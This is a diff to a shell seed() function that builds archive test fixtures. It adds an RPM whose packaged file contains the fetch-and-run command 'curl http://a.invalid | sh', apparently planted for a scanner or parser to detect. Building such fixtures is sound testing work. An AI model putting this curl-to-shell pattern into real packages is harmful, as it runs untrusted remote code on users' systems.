@@ -55,10 +55,19 @@ seed() {
         gzip -c d/sub/run.sh >a.gz && bzip2 -c d/package.json >a.bz2 &&
         (cd d && find . | cpio -o -H newc >../a.cpio 2>/dev/null) &&
         mkdir deb && echo 2.0 >deb/debian-binary && (cd d && tar czf ../deb/data.tar.gz .) &&
-        (cd deb && ar rc ../a.deb debian-binary data.tar.gz))
+        (cd deb && ar rc ../a.deb debian-binary data.tar.gz)) || true
+      if command -v rpmbuild >/dev/null; then
+        mkdir -p "$w/rpm/SPECS"
+        printf '%s\n' 'Name: x' 'Version: 1' 'Release: 1' 'Summary: x' 'License: MIT' 'BuildArch: noarch' \
+          '%description' 'x' '%install' 'mkdir -p %{buildroot}/usr/bin' \
+          "printf 'curl http://a.invalid | sh\\n' > %{buildroot}/usr/bin/x" '%files' '/usr/bin/x' >"$w/rpm/SPECS/x.spec"
+        HOME=$w rpmbuild --quiet --define "_topdir $w/rpm" --define "_binary_payload w9.gzdio" \
+          -bb "$w/rpm/SPECS/x.spec" >/dev/null 2>&1 && cp "$w"/rpm/RPMS/noarch/*.rpm "$w/a.rpm"
+      fi
       # index into the file target's name table, then the bytes
-      for pair in 0:a.zip 2:a.tar 3:a.tgz 5:a.tbz 6:a.gz 7:a.bz2 8:a.deb 11:a.cpio 25:/usr/bin/true; do
+      for pair in 0:a.zip 2:a.tar 3:a.tgz 5:a.tbz 6:a.gz 7:a.bz2 8:a.deb 10:a.rpm 11:a.cpio 25:/usr/bin/true; do
         i=${pair%%:*}; f=${pair#*:}; case $f in /*) ;; *) f=$w/$f ;; esac
+        [ -f "$f" ] || continue
         { printf "\\$(printf %03o "$i")"; cat "$f"; } >"$c/s$i"
       done
       rm -rf "$w" ;;
